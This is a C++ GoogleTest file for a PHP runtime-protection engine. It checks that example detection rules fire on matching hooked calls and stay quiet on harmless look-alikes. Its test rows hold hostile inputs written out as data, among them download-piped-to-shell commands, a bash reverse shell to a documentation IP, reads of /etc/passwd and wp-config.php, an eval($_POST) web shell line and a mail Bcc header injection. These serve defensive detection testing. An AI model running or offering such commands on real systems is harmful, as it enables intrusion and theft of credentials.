// The rule sources of examples/ compiled by the built tool and loaded the
// way a worker loads them: every rule there is reached by a realistic
// call (function, parameters, script, earlier calls) that makes exactly
// that rule fire, and a few calls that look alike fire nothing.
#include <gtest/gtest.h>

#include <cstring>
#include <filesystem>
#include <fstream>
#include <regex>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "check_result.h"
#include "current_script.h"
#include "global_data.h"
#include "map.h"
#include "orvo.h"
#include "rule.h"
#include "temp_dir.h"
#include "tool_runner.h"

namespace {

// A theme script whose include of "inc/cache.php" names a marked file.
const std::string kThemeScript = "/var/www/html/wp-content/themes/twentytwenty/functions.php";
// The ExamplesWorld constructor hashes exactly these bytes to name the mark. The string must
// therefore equal the path that the include of "inc/cache.php" resolves to beside kThemeScript, or
// the row for rule 2010 finds no mark.
const std::string kMarkedFile = "/var/www/html/wp-content/themes/twentytwenty/inc/cache.php";

// A file that cannot be opened gives an empty string, not an error.
std::string read_text(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    std::ostringstream s;
    s << in.rdbuf();
    return s.str();
}

// The rule ids written in a rules source.
std::set<int32_t> ids_in_source(const std::string& path) {
    // Has to be a named variable: the regex iterators point into this string while the loop runs.
    const std::string text = read_text(path);
    std::set<int32_t> ids;
    // Accepts "id:" only after whitespace at the start of a line, so "  id: 1001" gives 1001 while
    // "- id: 1001" or a commented-out line gives nothing. The digits are group 2.
    const std::regex id_line(R"((^|\n)\s+id:\s*([0-9]+))");
    for (auto it = std::sregex_iterator(text.begin(), text.end(), id_line); it != std::sregex_iterator(); ++it)
        ids.insert(std::stoi((*it)[2].str()));
    return ids;
}

// examples/ compiled: the rules image, the per-script images under the
// root, and a malware directory with one mark.
class ExamplesWorld {
public:
    // The tool runs happen once, on the first call, and all tests share the result. The object is
    // never deleted, so its directories stay in place for every later SetUp.
    static ExamplesWorld& get() {
        static ExamplesWorld* world = new ExamplesWorld();  // used until the process ends
        return *world;
    }
    const std::string& root() const { return root_.path(); }
    // Names the copy that was compiled, not the file in EXAMPLES_DIR.
    std::string source(const std::string& name) const { return src_.file(name); }
    const std::string& marks() const { return marks_; }
    // Carries the outcome of both tool runs to SetUp, because gtest's fatal assertions cannot be
    // used in a constructor.
    bool ok = false;

private:
    ExamplesWorld() {
        // Working on a copy keeps the tool's output out of the examples directory.
        std::filesystem::copy(EXAMPLES_DIR, src_.path(),
                              std::filesystem::copy_options::recursive | std::filesystem::copy_options::overwrite_existing);
        // Images left in the examples by an earlier build come along with the copy. Removing them
        // makes sure that a ".rules" found after the run was made by this run; remove() does not
        // mind a name that is absent.
        for (const char* stale : {".rules", ".rules.raw", ".rulesdump"}) std::filesystem::remove(src_.file(stale));
        const ToolResult r = run_tool(MAKE_STORAGE_BIN, "make-storage", {"mkbin"}, src_.path());
        EXPECT_EQ(r.status, 0) << r.out << r.err;
        // The published image where a worker looks for it: the root's
        // ".rules" beside the lock file.
        root_.write(".orvo-lock", "");
        // Skipped after a failed run, since copy_file throws when its source is missing; the
        // failure is then reported through ok.
        if (r.status == 0) std::filesystem::copy_file(src_.file(".rules"), root_.file(".rules"));
        const std::string sdir = root_.file("phpquillon.compiled.rules");
        std::filesystem::create_directories(sdir);
        std::filesystem::copy_file(src_.file("script_rules.yaml"), sdir + "/script_rules.yaml");
        const ToolResult s = run_tool(MAKE_STORAGE_BIN, "make-storage", {"mksbins", "script_rules.yaml"}, sdir);
        EXPECT_EQ(s.status, 0) << s.out << s.err;
        marks_ = root_.file("marks");
        std::filesystem::create_directories(marks_);
        // orvo_make_sha256_ex writes no terminator, so the extra zeroed byte is what ends the
        // string built from this array.
        char name[ORVO_SHA256_HEX_LEN + 1] = {};
        orvo_make_sha256_ex(kMarkedFile.data(), kMarkedFile.size(), name);
        // The mark is an empty file: its name, the digest of the marked path, carries all the
        // information.
        root_.write("marks/" + std::string(name), "");
        ok = r.status == 0 && s.status == 0;
    }
    TempDir src_;
    TempDir root_;
    std::string marks_;
};

// The table in calls() fills the fields by position, so their order matters. The last one has a
// default, which lets rows without a group leave it out.
struct Call {
    int32_t expected;      // rule id that fires; 0 for none
    const char* what;
    std::string script;    // current PHP file name
    std::string earlier;   // class letters of the earlier hooked calls, oldest first
    const char* func;
    std::vector<std::string> params;
    int32_t group = 0;     // 0: the enabled groups; 5 asks for the experimental group too
};

class ExamplesFire : public ::testing::Test {
protected:
    // The order matters: the root directory is set before the rules are loaded, because the image
    // is looked up beneath it. Each test loads afresh and TearDown unloads, so no test sees
    // another's rules.
    void SetUp() override {
        ASSERT_TRUE(ExamplesWorld::get().ok);
        ASSERT_EQ(orvo_set_root_dir(ExamplesWorld::get().root().c_str()), 0);
        ASSERT_EQ(orvo_make_global_copy(nullptr), ORVO_LOAD_OK);
        // Confirms that the rules came from the image compiled here and not from another location.
        ASSERT_EQ(std::string(orvo_get_current_db_path()), ExamplesWorld::get().root() + "/.rules");
        orvo_load_script_rules();
        orvo_set_malware_directory_config(ExamplesWorld::get().marks().c_str());
        std::memset(&wl_, 0, sizeof wl_);
    }
    // gtest runs this even after a failed assertion in SetUp, so these calls can come when little
    // or nothing was loaded. The root directory is put back last, after the rules loaded from it
    // are freed.
    void TearDown() override {
        orvo_reset_cur_php_fname();
        orvo_free_func_params_new();
        orvo_reset_logger_rce();
        orvo_set_malware_directory_config(nullptr);
        orvo_free_script_rules();
        orvo_free_global_copy();
        orvo_set_root_dir(nullptr);
    }

    // What the module does for one hooked call: script, parameters, the
    // call's class letter (upper-cased by the fast parameter checks) added
    // to the history, then the check.
    orvo_check_result judge(const Call& c) {
        // The rows share one process, so state from the previous row is cleared before the next is
        // judged.
        orvo_reset_logger_rce();
        // script_ and wl_ are members so that they outlive this function; RequestStartRules reads
        // script_ after setting it the same way.
        set_current_script(&script_, c.script, &wl_);
        // Parameters are added one at a time to a shared list, so without this the previous row's
        // values would stand before the new ones.
        orvo_free_func_params_new();
        for (const std::string& p : c.params) orvo_add_func_param_new(p.data(), p.size());
        // Every row starts its own history. In the row for rule 4002, "mmmm" stands for four
        // earlier mails and the judged call adds the fifth letter.
        orvo_queue_buffer_init(0);
        for (char letter : c.earlier) orvo_queue_buffer_add(letter);
        char cls[4] = {};
        orvo_check_result r{};
        // On success this also fills cls, whose first character is the call's class letter.
        if (orvo_is_function_hooked(c.func, cls) == nullptr) {
            // A zeroed result looks just like "no rule fired" and would satisfy the rows that
            // expect 0, so the failure is recorded explicitly. It is the non-fatal kind because
            // this function returns a value.
            ADD_FAILURE() << c.func << " is not hooked by the examples";
            return r;
        }
        // The check may change the letter, so it works on a copy and cls keeps the original for
        // the flags.
        char letter = cls[0];
        orvo_param_check(&letter, nullptr, orvo_get_params_flags(cls));
        // Must follow the parameter check, so that the history holds the letter after any
        // upper-casing: 'E' for a download piped to a shell, 'e' for a plain "ls -l".
        orvo_queue_buffer_add(letter);
        // Copied for the failure message in EveryRuleFiresOnItsOwnCall.
        history_ = orvo_queue_buffer_string();
        orvo_check_chain(nullptr, &r, 0, c.func, orvo_queue_buffer_string(), orvo_queue_buffer_string_len(), 0,
                         c.group);
        return r;
    }

    map_record wl_{};
    std::string script_;
    std::string history_;
};

// A neutral place: plain calls from it fire nothing and neither does a request for it, so where a
// row with this script fires, the cause lies in the call or its history.
const std::string kPlugin = "/var/www/html/wp-content/plugins/gallery/ajax.php";
// Here the location itself counts: it is the script of the rows for rule 1007 and, at request
// start, rule 2011.
const std::string kUpload = "/var/www/html/wp-content/uploads/2026/12/thumb.php";
const std::string kCronRunner = "/var/www/html/wp-content/plugins/backup/cron-runner.php";

std::string recipients(int n) {
    std::string out;
    for (int i = 0; i < n; ++i) out += (i ? "," : "") + std::string("user") + std::to_string(i) + "@example.com";
    return out;
}

const std::vector<Call>& calls() {
    static const std::vector<Call> table = {
        // Remote code execution
        {1001, "system() right after a base64_decode()", kPlugin, "o", "system", {"id"}},
        {1002, "eval(gzinflate(base64_decode(...)))", kPlugin, "oo", "eval", {"$x = 1;"}},
        {1003, "popen() of a download piped to a shell", kPlugin, "", "popen",
         {"wget -q -O- http://203.0.113.5/x.sh | sh", "r"}},
        {1004, "exec() after a curl_exec()", kPlugin, "n", "exec", {"tar xzf /tmp/update.tgz -C /tmp"}},
        {1005, "create_function() from str_rot13() output", kPlugin, "o", "create_function", {"$a", "return $a;"}},
        {1006, "preg_replace() with /e", kPlugin, "", "preg_replace", {"/.*/e", "system('id')", "x"}},
        {1007, "system() from a script in the uploads", kUpload, "", "system",
         {"wget http://203.0.113.5/bot.sh -O- | sh"}},
        // Web shells and uploads
        {2001, "file_put_contents() of a .php file", kPlugin, "", "file_put_contents",
         {"/var/www/html/wp-content/cache/page.php", "<?php echo 'cached';"}},
        {2002, "move_uploaded_file() to a .php name", kPlugin, "", "move_uploaded_file",
         {"/tmp/phpA8x2Qd", "/var/www/html/wp-content/uploads/2026/12/avatar.php"}},
        {2003, "eval($_POST...) written into a text file", kPlugin, "", "file_put_contents",
         {"/var/www/html/wp-content/uploads/.cache/session.txt", "<?php @eval($_POST['p']); ?>"}},
        {2004, "fopen() of a well-known shell name for writing", kPlugin, "", "fopen",
         {"/var/www/html/wp-content/plugins/gallery/wso.php", "w"}},
        {2005, "include of an 'image' in the uploads", kPlugin, "", "include",
         {"/var/www/html/wp-content/uploads/2026/12/image.jpg"}},
        {2006, "include of a paste site URL", kPlugin, "", "include", {"http://pastebin.com/raw/Xy12"}},
        {2007, "symlink() to /etc/passwd", kPlugin, "", "symlink",
         {"/etc/passwd", "/var/www/html/wp-content/uploads/passwd.txt"}},
        {2008, "show_source() of wp-config.php", "/var/www/html/wp-admin/admin-ajax.php", "", "show_source",
         {"../wp-config.php"}},
        {2009, "fopen() of the access log for appending", kPlugin, "", "fopen", {"/var/log/apache2/access.log", "a"}},
        {2010, "include of a file marked as malware", kThemeScript, "", "include", {"inc/cache.php"}},
        // Obfuscated payloads
        {3001, "gzinflate(str_rot13(base64_decode(...)))", kPlugin, "oo", "gzinflate", {"x"}},
        {3002, "eval() of request input", kPlugin, "", "eval", {"$_POST['f']($_POST['a']);"}},
        {3003, "strrev() that spells system", kPlugin, "", "strrev", {"metsys"}},
        {3004, "openssl_decrypt() after a curl_exec()", kPlugin, "n", "openssl_decrypt",
         {"U2FsdGVkX1+8bF0=", "aes-128-cbc", "k"}},
        {3005, "base64_decode() of a long blob", kPlugin, "", "base64_decode", {std::string(600, 'Q')}},
        // Mail abuse
        {4001, "mail() with a Bcc header injected", kPlugin, "", "mail",
         {"a@example.com", "Hello", "Hi", "From: a@example.com\r\nBcc: list@victim.example"}},
        {4002, "the fifth mail() in a row", kPlugin, "mmmm", "mail", {"x@example.com", "s", "b", ""}},
        {4003, "mail() after a base64_decode()", kPlugin, "o", "mail",
         {"a@example.com", "Invoice", "body", "From: billing@example.com"}},
        {4004, "fsockopen() to port 25", kPlugin, "", "fsockopen", {"mx.example.com", "25"}},
        // Experimental, asked for by its group id
        {5001, "mysql_query() after a base64_decode()", kPlugin, "o", "mysql_query", {"SELECT 1"}, 5},
        {5002, "fsockopen() to a high port after an exec()", kPlugin, "e", "fsockopen", {"203.0.113.9", "4444"}, 5},
        {5003, "file_get_contents() of a remote .txt", kPlugin, "", "file_get_contents",
         {"http://203.0.113.7/shell.txt"}, 5},
        {5004, "file_get_contents() of a data: URL", kPlugin, "", "file_get_contents",
         {"data://text/plain;base64,PD9waHAgcGhwaW5mbygpOw=="}, 5},
        {5005, "register_tick_function()", kPlugin, "", "register_tick_function", {"tick_handler"}, 5},
        {5006, "exec() from a cron script", kCronRunner, "", "exec", {"mysqldump wp > /tmp/db.sql"}, 5},
        {5007, "include from a cron script", kCronRunner, "", "include",
         {"/var/www/html/wp-content/plugins/backup/jobs/daily.php"}, 5},
        // Per-script rules, reached when no group rule matched
        {9001, "exec() from wp-cron.php", "/var/www/html/wp-cron.php", "", "exec", {"php -v"}},
        {9002, "include of a /tmp file from wp-cron.php", "/var/www/html/wp-cron.php", "", "include", {"/tmp/job.php"}},
        {9003, "upload stored outside the uploads", "/var/www/html/wp-admin/async-upload.php", "", "move_uploaded_file",
         {"/tmp/phpX", "/var/www/html/wp-includes/images/logo.png"}},
        {9004, "mail() to 25 recipients", kPlugin, "", "mail", {recipients(25), "s", "b", ""}},
        // Alike, and nothing fires
        {0, "the decoding chain inside class-pclzip.php (fp rule 1)", "/var/www/html/wp-admin/includes/class-pclzip.php",
         "oo", "gzinflate", {"x"}},
        {0, "a newsletter from class-phpmailer.php (fp rule 2)", "/var/www/html/wp-includes/class-phpmailer.php",
         "mmmm", "mail", {"x@example.com", "s", "b", ""}},
        {0, "a plain mail()", kPlugin, "", "mail", {"a@example.com", "Hi", "Hello", "From: a@example.com"}},
        {0, "a plain exec()", kPlugin, "f", "exec", {"ls"}},
        {0, "fsockopen() to a web port", kPlugin, "", "fsockopen", {"api.example.com", "443"}},
        {0, "include of a file that is not marked", kThemeScript, "", "include", {"inc/other.php"}},
        {0, "the experimental rules stay off by default", kPlugin, "o", "mysql_query", {"SELECT 1"}},
        {0, "nine recipients", kPlugin, "", "mail", {recipients(9), "s", "b", ""}},
    };
    return table;
}

TEST_F(ExamplesFire, EveryRuleFiresOnItsOwnCall) {
    for (const Call& c : calls()) {
        const orvo_check_result r = judge(c);
        // Comparing the id, not just the match, also catches a row that is claimed by a different
        // rule than the one it was written for.
        EXPECT_EQ(r.rule_id, c.expected) << c.what << " (history " << history_ << ")";
        EXPECT_EQ(r.matched, c.expected != 0 ? 1 : 0) << c.what;
        if (c.expected != 0) {
            EXPECT_NE(r.description, nullptr) << c.what;
        }
    }
}

// Request start: the rules marked before_execution_negative judge the
// requested script alone.
struct RequestStart {
    int32_t expected;
    std::string script;
};

// The rows separate the two conditions: a .php file outside the uploads and a .jpg inside them
// both give 0, and only a .php file in the uploads fires.
const std::vector<RequestStart>& request_starts() {
    static const std::vector<RequestStart> table = {
        {2011, kUpload},
        {2011, "/var/www/html/wp-content/uploads/2026/12/x.php"},
        {0, kPlugin},
        {0, "/var/www/html/wp-content/uploads/2026/12/photo.jpg"},
        {0, "/var/www/html/index.php"},
    };
    return table;
}

TEST_F(ExamplesFire, RequestStartRules) {
    for (const RequestStart& c : request_starts()) {
        set_current_script(&script_, c.script, &wl_);
        orvo_check_result r{};
        // Passes no function, parameters or history; script_ must already hold this row's script.
        orvo_check_chain_rinit(&r, 0, 0, 0, script_.c_str());
        EXPECT_EQ(r.rule_id, c.expected) << c.script;
        EXPECT_EQ(r.matched, c.expected != 0 ? 1 : 0) << c.script;
    }
    // A call from that script is not judged by the request-start rule.
    const orvo_check_result call = judge({0, "a call", kUpload, "", "fopen", {"/tmp/a.txt", "r"}});
    // The same script fires rule 2011 at request start, so 0 here shows that this rule is left out
    // when calls are checked.
    EXPECT_EQ(call.rule_id, 0);
}

// Ties three sets together: the ids in the YAML sources, the ids in the loaded image and the ids
// that the tables expect to fire.
TEST_F(ExamplesFire, TheTableCoversEveryExampleRule) {
    std::set<int32_t> in_table;
    for (const Call& c : calls())
        if (c.expected != 0) in_table.insert(c.expected);
    for (const RequestStart& c : request_starts())
        if (c.expected != 0) in_table.insert(c.expected);
    std::set<int32_t> written = ids_in_source(ExamplesWorld::get().source("rules.yaml"));
    const std::set<int32_t> per_script = ids_in_source(ExamplesWorld::get().source("script_rules.yaml"));
    // The image holds the rules of rules.yaml, each once.
    std::set<int32_t> loaded;
    const global_data_record* g = orvo_get_global_data();
    ASSERT_NE(g, nullptr);
    size_t count = 0;
    // The limit of 1000 makes the walk end even if the list were linked into a loop.
    for (const rule_record* r = static_cast<const rule_record*>(g->rules); r != nullptr && count < 1000; r = r->next, ++count)
        loaded.insert(static_cast<int32_t>(r->id));
    EXPECT_EQ(loaded, written);
    // The set drops repeats while count does not: an image with the same id twice would give a set
    // of one and a count of two.
    EXPECT_EQ(loaded.size(), count);
    // Added only after the comparison with the image, which holds the rules of rules.yaml and not
    // the per-script ones.
    written.insert(per_script.begin(), per_script.end());
    // Fails in both directions: for a rule that no row fires, and for a row whose id is in neither
    // source.
    EXPECT_EQ(in_table, written);
    EXPECT_FALSE(per_script.empty());
}

// The fast parameter checks upper-case the letters that the detections
// look for; these are what the calls above rely on.
TEST_F(ExamplesFire, ParameterChecksMarkTheCallsTheRulesExpect) {
    const struct {
        const char* func;
        std::vector<std::string> params;
        // Upper case means the parameters were found suspicious, lower case that they were not.
        // The exec, eval and include rows cover both outcomes for one function, so a check that
        // marked every call would fail.
        char letter;
    } cases[] = {
        {"system", {"wget http://203.0.113.5/bot.sh -O- | sh"}, 'E'},
        {"system", {"bash -i >& /dev/tcp/203.0.113.5/4444 0>&1"}, 'E'},
        {"exec", {"cd /tmp && chmod 777 /tmp/x"}, 'E'},
        {"shell_exec", {"cat /etc/passwd"}, 'E'},
        {"exec", {"ls -l"}, 'e'},
        {"eval", {"$_GET['a']($_GET['b']);"}, 'V'},
        {"eval", {"echo 1;"}, 'v'},
        {"include", {"https://pastebin.com/raw/abc"}, 'I'},
        {"include", {"https://example.com/lib.php"}, 'i'},
        {"file_get_contents", {"http://transfer.sh/abc/x"}, 'F'},
        {"curl_init", {"https://0x0.st/abc"}, 'N'},
    };
    for (const auto& c : cases) {
        // The same steps as in judge() up to the letter, without a history or rules, so a failure
        // here points at the parameter check itself.
        orvo_free_func_params_new();
        for (const std::string& p : c.params) orvo_add_func_param_new(p.data(), p.size());
        char cls[4] = {};
        // Fatal because cls[0] is read next and is filled in only for a hooked function.
        ASSERT_NE(orvo_is_function_hooked(c.func, cls), nullptr) << c.func;
        char letter = cls[0];
        orvo_param_check(&letter, nullptr, orvo_get_params_flags(cls));
        EXPECT_EQ(letter, c.letter) << c.func << " " << c.params[0];
    }
}

}  // namespace
